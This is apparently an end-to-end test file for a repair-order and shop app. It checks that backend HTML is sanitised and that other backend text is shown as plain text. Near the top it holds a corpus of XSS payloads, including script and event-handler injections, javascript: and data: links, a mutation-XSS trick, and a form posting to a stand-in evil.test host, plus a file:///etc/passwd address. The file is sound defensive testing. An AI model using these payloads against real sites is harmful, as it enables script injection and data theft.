// Hostile content from the backend, as the pages draw it: HTML fragments go
// through the sanitiser (nothing runs, nothing loads from an address they
// name, the formatting stays); every other text is drawn as text; pictures
// and videos only from web addresses (and inline pictures).
import type { Locator, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import {
  cardYear,
  chooseFrom,
  frameDrawn,
  logInOnDevice,
  noticeShows,
  requestsDone,
  startApp,
  type AppSession,
  type OpenOptions,
} from './harness';

/** Every road into a page that a fragment might take, each calling out if it ever runs. */
const CORPUS = [
  `<script>__xss('script')</script>`,
  `<img src=x onerror="__xss('img onerror')">`,
  `<b onclick="__xss('onclick')" onmouseover="__xss('hover')">handler</b>`,
  `<a href="javascript:__xss('javascript link')">script link</a>`,
  `<a href="&#106;avascript:__xss('encoded link')">encoded link</a>`,
  `<a href="data:text/html,<script>__xss('data link')</script>">data link</a>`,
  `<svg onload="__xss('svg onload')"><script>__xss('svg script')</script><a xlink:href="javascript:__xss('svg link')"><text>svg</text></a></svg>`,
  `<iframe src="https://evil.test/frame"></iframe>`,
  `<iframe srcdoc="<script>parent.__xss('srcdoc')</script>"></iframe>`,
  `<style>.safe-html { display: none } body { background: url(https://evil.test/style.png) }</style>`,
  `<p style="background: url(https://evil.test/inline.png)">styled</p>`,
  `<form action="https://evil.test/steal"><input name="card" autofocus onfocus="__xss('autofocus')"><button formaction="https://evil.test/go">Pay here</button></form>`,
  `<base href="https://evil.test/">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.test/refresh">`,
  `<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/y.swf">`,
  `<link rel="stylesheet" href="https://evil.test/s.css">`,
  `<video poster="https://evil.test/poster.png" src="https://evil.test/v.mp4"></video>`,
  `<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iX194c3MoMSkiLz4=">`,
  `<noscript><p title="</noscript><img src=x onerror=__xss('mutation')>"></noscript>`,
  `<details open ontoggle="__xss('toggle')">details</details>`,
  `<a href="https://evil.test/" ping="https://evil.test/ping">pinged link</a>`,
].join('\n');

/**
 * The shape is fixed by `inspectFragment`, which looks for `p > b`, `p > i` and `ul > li`, and by
 * the exact texts in `fragmentIsClean`. Change them together.
 */
const FORMATTED = `<p><b>Handbag</b> and <i>strap</i></p><ul><li>Clean</li><li>Dye</li></ul><a href="https://brivane.example/care">care guide</a>`;
/**
 * The formatting goes first, so the first `p > b` and `p > i` in the result are its own, and no
 * element of the corpus can swallow it by being left open.
 */
const FRAGMENT = FORMATTED + CORPUS;

/** A text that would turn into markup if it were drawn as markup. */
const MARKUP_TEXT = `<img src=x onerror="__xss('text')"><b>bold</b> & <i>x</i>`;

/**
 * None of these begins with `http:` or `https:`; the last names a host without a scheme, which a
 * browser would fill in from the page. Order matters: the repair-order test needs a refused
 * address in first place, and entry 1 serves as the web video's thumbnail.
 */
const HOSTILE_PICTURES = [
  'javascript:__xss("picture")',
  'data:image/svg+xml;base64,PHN2Zz4=',
  'data:text/html,<script>__xss(1)</script>',
  'file:///etc/passwd',
  'blob:https://evil.test/1',
  'ftp://evil.test/a.png',
  '//evil.test/a.png',
];

/**
 * Two kinds of record with different lifetimes. The three lists live in the test process and go on
 * through reloads; what `inPage` reads lives in the document and starts empty at each load.
 */
interface Watch {
  /** Requests that went anywhere but the app, the backend and the map. */
  strayRequests: string[];
  /**
   * Messages of the dialogs the page opened (alert, confirm, prompt).
   */
  dialogs: string[];
  /**
   * Messages of exceptions the page did not catch.
   */
  errors: string[];
  /** What ran of the corpus, addresses opened, policy refusals. */
  inPage(): Promise<{ ran: string[]; opened: string[]; refused: string[] }>;
}

/**
 * Opens the app with the recording hooks in place. The app loads twice here, once in `startApp`
 * and once by the reload below, so an answer set in `before` must last for both loads. An answer
 * set after this returns isn't used up by either.
 */
async function start(before: OpenOptions['before']): Promise<{ s: AppSession; watch: Watch }> {
  const s = await startApp({
    before,
    // The context's script runs at the start of each document, ahead of the document's own
    // scripts, so the hooks are back after a reload or a login.
    beforeLoad: async (context) => {
      // This function is sent to the browser as source text: it can use nothing from this module,
      // so all it needs is made inside it.
      await context.addInitScript(() => {
        const w = window as unknown as Record<string, unknown>;
        const ran: string[] = [];
        const opened: string[] = [];
        const refused: string[] = [];
        // The page's globals are the very arrays the hooks push to, which is how `inPage` can read
        // them later from a separate call.
        Object.assign(w, { __ran: ran, __opened: opened, __refused: refused });
        // The corpus calls this with a label for its road in, so a failure names the entry that
        // ran, for example `img onerror`.
        w.__xss = (what: unknown) => ran.push(String(what));
        // The web opener: record what the app hands out instead of opening it.
        window.open = (url?: string | URL) => (opened.push(String(url)), null);
        // An entry starts with the directive and the refused address: an inline handler gives
        // `script-src-attr inline …`. `nothingRanOrLoaded` matches on that beginning, so the order
        // of the parts counts.
        document.addEventListener('securitypolicyviolation', (e) =>
          refused.push(`${e.violatedDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}`),
        );
      });
    },
  });
  // Compared as prefixes of whole addresses, so none may end in a slash or a path. `backendUrl`
  // comes from the global setup with its trailing slashes already cut; the app's address is
  // reduced to its origin.
  const allowed = [new URL(s.appUrl).origin, s.backendUrl, 'https://www.openstreetmap.org'];
  const watch: Watch = {
    strayRequests: [],
    dialogs: [],
    errors: [],
    // A snapshot of the current document. After `logInOnDevice`, which reloads the page, it no
    // longer holds what happened before the login.
    inPage: () =>
      s.page.evaluate(() => {
        const w = window as unknown as { __ran: string[]; __opened: string[]; __refused: string[] };
        return { ran: [...w.__ran], opened: [...w.__opened], refused: [...w.__refused] };
      }),
  };
  // The listeners are attached when the first load is already over, so that load's requests,
  // dialogs and errors are not in the lists; the reload below brings the startup round again under
  // watch.
  s.page.on('request', (request) => {
    const url = request.url();
    if (!allowed.some((origin) => url.startsWith(origin))) watch.strayRequests.push(url);
  });
  // With a listener attached, Playwright leaves the dialog to it. Without the dismissal an open
  // dialog would block the page, and the test would hang where it should fail.
  s.page.on('dialog', (dialog) => {
    watch.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  s.page.on('pageerror', (error) => watch.errors.push(error.message));
  // The hooks go in before the app's first script: load it again with them.
  await s.page.reload();
  // The reload resolves at the document's load event, which can come before the app has drawn its
  // tab bar.
  await s.page.locator('ion-tab-button').first().waitFor();
  return { s, watch };
}

/**
 * Looks once and does not wait, so it belongs at the end of a test, after the page has had time to
 * act on what it was given. The lists are compared with an empty one, not counted, so a failure
 * prints the entries.
 */
async function nothingRanOrLoaded(watch: Watch): Promise<void> {
  const seen = await watch.inPage();
  expect(seen.ran).toEqual([]);
  expect(watch.dialogs).toEqual([]);
  expect(watch.errors).toEqual([]);
  expect(watch.strayRequests).toEqual([]);
  // Nothing even tried to load: the sanitiser did the work, not the policy. What
  // the policy reports is the sanitiser's own inert parse of the fragment
  // meeting its handlers and <base> (the page's policy covers that document too).
  expect(seen.refused.filter((r) => !/^(script-src-attr inline|base-uri) /.test(r))).toEqual([]);
}

/**
 * Pages under the top of a stack and views of other tabs can stay in the document, where a plain
 * selector would find them too.
 */
const visible = (locator: Locator) => locator.filter({ visible: true });
/**
 * A string must be the whole accessible name, a pattern may match a part of it. That keeps
 * `Register 註冊`, which opens the form, apart from `Register / 註冊`, which sends it.
 */
const button = (scope: Page | Locator, name: string | RegExp) =>
  visible(scope.getByRole('button', { name, exact: typeof name === 'string' }));
const tab = (page: Page, label: string) => page.locator('ion-tab-button', { hasText: label });
const member = (page: Page) => page.locator('#member');

/** What a fragment left in the page: elements and attributes outside the few kept, and its formatting. */
function inspectFragment(element: Element) {
  // HTML elements give their tag name in capitals, SVG elements in the case they were written, so
  // a leftover `svg` is reported without being listed anywhere.
  const allowedTags = new Set(['P', 'B', 'I', 'UL', 'LI', 'A', 'IMG', 'BR', 'DIV', 'SPAN', 'STRONG', 'EM', 'U']);
  const strange: string[] = [];
  // Covers the descendants but not the container itself, whose class belongs to the app and would
  // otherwise be reported.
  for (const node of element.querySelectorAll('*')) {
    if (!allowedTags.has(node.tagName)) strange.push(node.tagName);
    for (const attribute of node.attributes) {
      const { name, value } = attribute;
      // A short list of what may stay, so `style`, `ping`, `formaction` and all `on…` handlers are
      // reported without being named.
      const okName = ['href', 'src', 'alt', 'title', 'width', 'height'].includes(name);
      // The value is read after parsing, with character references decoded: the link written with
      // `&#106;` would show here as `javascript:` and fail the pattern.
      const okHref = name !== 'href' || /^(https?:|mailto:|tel:)/.test(value);
      // A relative address fails too, so `<img src=x>` must lose its `src`. Inline pictures pass
      // by type: `data:image/png;` does, `data:image/svg+xml;` does not.
      const okSrc = name !== 'src' || /^(https?:|data:image\/(png|jpe?g|gif|webp|avif);)/.test(value);
      if (!okName || !okHref || !okSrc) strange.push(`${node.tagName} ${name}="${value}"`);
    }
  }
  return {
    strange,
    bold: element.querySelector('p > b')?.textContent ?? null,
    italic: element.querySelector('p > i')?.textContent ?? null,
    items: [...element.querySelectorAll('ul > li')].map((li) => li.textContent),
    links: [...element.querySelectorAll('a')].map((a) => ({ text: a.textContent, href: a.getAttribute('href') })),
    shown: (element as HTMLElement).offsetHeight > 0,
  };
}

/**
 * Checks both directions: nothing foreign is left, and the formatting is still there. Without the
 * second half, a sanitiser that emptied the fragment would pass. The locator must match exactly
 * one element, or Playwright throws.
 */
async function fragmentIsClean(fragment: Locator): Promise<void> {
  const found = await fragment.evaluate(inspectFragment);
  expect(found.strange).toEqual([]);
  // `items` must be these two and no more, so a list added to the corpus would break this. The
  // other fields of `found` are ignored here.
  expect(found).toMatchObject({ bold: 'Handbag', italic: 'strap', items: ['Clean', 'Dye'], shown: true });
  // Links keep only addresses that may be opened.
  for (const { href } of found.links) expect(href === null || /^https:\/\//.test(href)).toBe(true);
  // The loop above would also pass with no links at all or with each `href` removed; this shows
  // that a good link keeps its address.
  expect(found.links).toContainEqual({ text: 'care guide', href: 'https://brivane.example/care' });
}

const json = (value: unknown) => JSON.stringify(value);

/** Back one page in the member tab, and wait until the pages left show that many Back links. */
async function back(page: Page, left: number): Promise<void> {
  await button(member(page), 'Back').click();
  await expect.poll(() => button(member(page), 'Back').count()).toBe(left);
}

describe('backend HTML on the repair-order pages', () => {
  it('runs nothing, loads nothing it names, keeps its formatting, and opens only web links', async () => {
    // No answers are prepared for the two loads; the order list is set afterwards, before the
    // login that makes the page ask for it.
    const { s, watch } = await start(async () => {});
    // Served by the demo backend, so loading it is no stray request. It stands last in `images`,
    // which shows that refused addresses are skipped and don't end the list.
    const picture = `${s.backendUrl}/brivane/images/orders/handbag-before.png`;
    await s.admin.override('/api/v1.1/order/orders.php', {
      body: json({
        success: true,
        data: [
          {
            order_no: 'HX-1',
            payable: true,
            price: 100,
            'Quote HKD': 103.5,
            images: [...HOSTILE_PICTURES, picture],
            short_description: FRAGMENT,
            description: FRAGMENT,
          },
        ],
      }),
      times: 2,
    });
    // Reloads the page: the in-page records start afresh here, the lists kept in the test go on.
    await logInOnDevice(s);
    const { page } = s;
    await button(member(page), 'Repair Orders 維修訂單').click();
    const summary = visible(member(page).locator('.order-row .safe-html'));
    await summary.waitFor();
    await fragmentIsClean(summary);
    // The list's photo: the first address is no picture, so the built-in one stands in.
    expect(await visible(member(page).locator('.order-photo')).getAttribute('src')).toMatch(/^data:image\/png;/);

    await visible(member(page).getByRole('button', { name: 'View 查看' })).click();
    const description = visible(member(page).locator('.order-description'));
    await description.waitFor();
    // The same fragment went out as `short_description` and `description`, so the list row and the
    // order page are each checked for their own drawing of it.
    await fragmentIsClean(description);
    // Of the photos only the web one is drawn.
    await expect
      .poll(() =>
        visible(member(page).locator('.carousel-slide img')).evaluateAll((imgs) =>
          imgs.map((i) => i.getAttribute('src')),
        ),
      )
      .toEqual([picture]);

    // Its links leave the app through the opener; one that lost its address opens nothing.
    await description.getByText('script link').click();
    // Tapped second on purpose of the check below: had the script link opened anything, its
    // address would stand ahead of the care guide's and the comparison would fail.
    await description.getByText('care guide').click();
    // The care guide opened after the script link's tap was handled; what either tap started is done.
    await expect.poll(async () => (await watch.inPage()).opened).toEqual(['https://brivane.example/care']);
    // A late answer could still change the page, so the final check waits for the requests under
    // way and then for a drawn frame.
    await requestsDone(page);
    await frameDrawn(page);
    await nothingRanOrLoaded(watch);
  });
});

describe('every other backend text is drawn as text', () => {
  // Drawn as markup, the text would leave an `img` with `src="x"`, a `b` reading "bold" and an `i`
  // reading "x". The search covers hidden parts of the document as well, but not pages already
  // removed from it.
  async function noMarkupMade(page: Page): Promise<void> {
    const made = await page.evaluate(
      () =>
        [...document.querySelectorAll('b, i, img')].filter(
          (e) => e.textContent === 'bold' || e.textContent === 'x' || e.getAttribute('src') === 'x',
        ).length,
    );
    expect(made).toBe(0);
  }

  it('tab labels, pick lists, products, the cart and the videos; hostile picture and video addresses are neither loaded nor opened', async () => {
    // These answers must be in place before the first load, as the tab bar is drawn from one of
    // them at startup.
    const { s, watch } = await start(async (admin) => {
      const tabs = [
        { code: 'ENQUIRY', label: MARKUP_TEXT, url: '#home', icon: 'briefcase', activeIcon: 'briefcase_fill' },
        { code: 'PRODUCTS', label: 'Shop', url: '#eshop', icon: 'bag', activeIcon: 'bag_fill' },
        { code: 'ACADEMY', label: 'Academy', url: '#youtube', icon: 'videocam', activeIcon: 'videocam_fill' },
      ];
      // Twice each: the first load, and the one with the page's hooks in place.
      const twice = { times: 2 };
      await admin.override('/api/v1.1/config/tabs.php', { body: json({ success: true, data: tabs }), ...twice });
      await admin.override('/api/v1.1/order/categories.php', {
        body: json([{ name: 'c', label: MARKUP_TEXT }]),
        ...twice,
      });
      await admin.override('/api/v1.1/order/brands.php', {
        body: json([{ client_code: 'b', client_name: MARKUP_TEXT }]),
        ...twice,
      });
      await admin.override('/api/v1.1/order/sources.php', { body: json([MARKUP_TEXT]), ...twice });
      await admin.override('/api/v1.1/eshop/index.php', {
        body: json({
          success: true,
          data: [
            {
              id: '1',
              name: MARKUP_TEXT,
              title: MARKUP_TEXT,
              price: MARKUP_TEXT,
              description: MARKUP_TEXT,
              short_description: MARKUP_TEXT,
              thumbnail: HOSTILE_PICTURES,
              image: HOSTILE_PICTURES,
            },
          ],
        }),
        ...twice,
      });
      await admin.override('/api/v1.1/media/videos.php', {
        body: json({
          success: true,
          data: [
            ...HOSTILE_PICTURES.map((address, n) => ({
              title: `${MARKUP_TEXT} ${n}`,
              url: address,
              thumbnail: address,
            })),
            { title: 'A web video', url: 'https://videos.brivane.example/care', thumbnail: HOSTILE_PICTURES[1] },
          ],
        }),
        ...twice,
      });
    });
    const { page } = s;

    // The tab label.
    expect(await page.locator('ion-tab-button').first().innerText()).toBe(MARKUP_TEXT);

    // Pick lists: the rows' entries.
    for (const title of ['Category / 類別', 'Brand / 品牌', 'Source / 如何得知 Brivane']) {
      // The text is met twice per list: as an entry in the popup, then as the chosen value in the
      // row's note. Drawn as markup it would read "bold & x", so the exact comparisons would fail.
      await page.locator('#home ion-item', { hasText: title }).click();
      const popup = page.locator('ion-modal').filter({ hasText: title, visible: true });
      const entries = popup.locator('[role="radio"]');
      await expect.poll(() => entries.allInnerTexts()).toContain(MARKUP_TEXT);
      await entries.filter({ hasText: MARKUP_TEXT }).click();
      // An open popup would cover the row the next round has to tap.
      await expect.poll(() => page.locator('ion-modal.show-modal').count()).toBe(0);
      expect(await page.locator('#home ion-item', { hasText: title }).locator('ion-note').innerText()).toBe(
        MARKUP_TEXT,
      );
    }

    // The catalogue, the product page and the cart.
    await tab(page, 'Shop').click();
    const shop = page.locator('#eshop');
    const name = visible(shop.getByRole('button', { name: MARKUP_TEXT, exact: true }));
    await name.waitFor();
    expect(await visible(shop.locator('.description')).innerText()).toBe(MARKUP_TEXT);
    expect(await visible(shop.locator('.row-amount')).innerText()).toBe(`HK$${MARKUP_TEXT}`);
    expect(await visible(shop.locator('.product-row img')).count()).toBe(0);
    // Puts one of the product in the cart before the product page is opened; the cart check
    // further down needs it.
    await button(shop, `More 增加: ${MARKUP_TEXT}`).click();
    await name.click();
    await visible(shop.getByText(`Price 價錢: HK$${MARKUP_TEXT}`, { exact: true })).waitFor();
    // Exact matching leaves out the price line, where the text is only a part, so this counts the
    // elements that consist of it alone.
    expect(await visible(shop.getByText(MARKUP_TEXT, { exact: true })).count()).toBe(3);
    expect(await visible(shop.locator('img')).count()).toBe(0);
    await button(shop, 'Back').click();
    await button(shop, 'Cart / 購物車').click();
    await visible(shop.getByText(`${MARKUP_TEXT} 0`, { exact: true })).waitFor();
    // Less strict than on the catalogue and product pages: here an `img` without an address may
    // exist, as it loads nothing.
    expect(await visible(shop.locator('img[src]:not([src=""])')).count()).toBe(0);

    // The videos: every row a text; only the web one opens, and no hostile thumbnail loads.
    await tab(page, 'Academy').click();
    const videos = page.locator('#youtube .video');
    // Seven refused addresses and one web video make eight rows: a bad address costs a video its
    // picture and its link, not its place in the list.
    await expect.poll(() => videos.count()).toBe(HOSTILE_PICTURES.length + 1);
    expect(await videos.first().locator('h2').innerText()).toBe(`${MARKUP_TEXT} 0`);
    expect(await page.locator('#youtube .video-thumbnail').count()).toBe(0);
    for (let n = 0; n < HOSTILE_PICTURES.length; n++) await videos.nth(n).click();
    await videos.last().click();
    // The taps come in row order and the web video is last, so an address opened by an earlier row
    // would be in the list too and spoil the match.
    await expect.poll(async () => (await watch.inPage()).opened).toEqual(['https://videos.brivane.example/care']);

    await noMarkupMade(page);
    await nothingRanOrLoaded(watch);
  });

  it('order numbers, purchase lines, the backend’s refusal, the card service’s refusal and push notices', async () => {
    const { s, watch } = await start(async () => {});
    const { page, admin } = s;
    await admin.override('/api/v1.1/order/orders.php', {
      body: json({
        success: true,
        data: [{ order_no: MARKUP_TEXT, payable: true, price: 10, 'Quote HKD': 10.35, images: [], description: '' }],
      }),
    });
    await admin.override('/api/v1.1/eshop/orders.php', {
      body: json({
        success: true,
        data: [
          {
            order_number: MARKUP_TEXT,
            total: MARKUP_TEXT,
            order_items: [{ name: MARKUP_TEXT, price: 1, quantity: MARKUP_TEXT }],
            order_date: MARKUP_TEXT,
          },
        ],
      }),
    });
    await logInOnDevice(s);

    await button(member(page), 'Repair Orders 維修訂單').click();
    await visible(member(page).getByRole('heading', { name: `Order No. #${MARKUP_TEXT}`, exact: true })).waitFor();
    await visible(member(page).getByRole('button', { name: 'View 查看' })).click();
    await visible(member(page).getByText(`維修訂單編號 Order No.: #${MARKUP_TEXT}`, { exact: true })).waitFor();
    // The card service's refusal message.
    await admin.override('/stripe/v1/tokens', { body: json({ error: { message: MARKUP_TEXT } }), status: 402 });
    await visible(member(page).getByPlaceholder('信用卡號碼')).fill('4242 4242 4242 4242');
    await visible(member(page).getByPlaceholder('MM')).fill('12');
    await visible(member(page).getByPlaceholder('YY')).fill(cardYear());
    await visible(member(page).getByPlaceholder('卡認證碼')).fill('737');
    await button(member(page), /^Pay 付款/).click();
    const warning = page.locator('ion-modal').filter({ visible: true, hasText: MARKUP_TEXT });
    expect(await warning.locator('.sheet-block p').first().innerText()).toBe(MARKUP_TEXT);
    await warning.getByRole('button', { name: 'Close' }).click();
    await expect.poll(() => page.locator('ion-modal.show-modal').count()).toBe(0);
    await back(page, 1);
    await back(page, 0);

    await button(member(page), 'Purchase History 購買記錄').click();
    await visible(member(page).getByText(`Order No. 訂單編號: ${MARKUP_TEXT}`, { exact: true })).waitFor();
    expect(await visible(member(page).getByText(`1. ${MARKUP_TEXT} (HK$1)`, { exact: true })).count()).toBe(1);
    expect(await visible(member(page).getByText(`Order Date 購買日期: ${MARKUP_TEXT}`, { exact: true })).count()).toBe(
      1,
    );
    await back(page, 0);

    // The backend's refusal, in the registration's warning sheet.
    await button(member(page), 'Logout 登出').click();
    await button(page.locator('ion-alert'), 'OK 確定').click();
    await expect.poll(() => page.locator('ion-tab-button.tab-selected', { hasText: 'Enquiry' }).count()).toBe(1);
    await tab(page, 'Member').click();
    await button(member(page), 'Register 註冊').click();
    await admin.override('/api/v1.1/user/register.php', {
      body: json({ success: false, err_msg: `${MARKUP_TEXT}|${MARKUP_TEXT}` }),
    });
    const name = visible(member(page).getByLabel('Name / 姓名'));
    await name.fill('Wong Siu Ming');
    await visible(member(page).getByLabel('Email / 電郵')).fill('wong@example.test');
    await visible(member(page).getByLabel('Mobile / 電話')).fill('61234567');
    await chooseFrom(page, 'Age Group', 'Age 25-35 / 26 至 35');
    await chooseFrom(page, 'Birthday (Month)', 'Oct / 十月');
    await visible(member(page).getByRole('radio', { name: '女' })).click();
    await visible(member(page).getByPlaceholder('Password / 密碼', { exact: true })).fill('first-pass-1');
    await visible(member(page).getByPlaceholder('Confirm Password / 確認密碼')).fill('first-pass-1');
    await button(member(page), 'Register / 註冊').click();
    const refusal = page.locator('ion-modal').filter({ visible: true, hasText: MARKUP_TEXT });
    await refusal.waitFor();
    expect(await refusal.locator('.sheet-block p').allInnerTexts()).toEqual([MARKUP_TEXT, MARKUP_TEXT]);
    await refusal.getByRole('button', { name: 'Close' }).click();
    await expect.poll(() => page.locator('ion-modal.show-modal').count()).toBe(0);

    // A push notice: title and both lines.
    await tab(page, 'Enquiry').click();
    const notice = page.locator('ion-modal').filter({ visible: true, hasText: 'notice body' });
    await noticeShows(admin, { title: MARKUP_TEXT, body: `${MARKUP_TEXT} notice body  ${MARKUP_TEXT}` }, notice);
    expect((await notice.locator('.sheet-title').innerText()).trim()).toBe(MARKUP_TEXT);
    expect(await notice.locator('.sheet-block p').allInnerTexts()).toEqual([`${MARKUP_TEXT} notice body`, MARKUP_TEXT]);

    await noMarkupMade(page);
    await nothingRanOrLoaded(watch);
  });
});
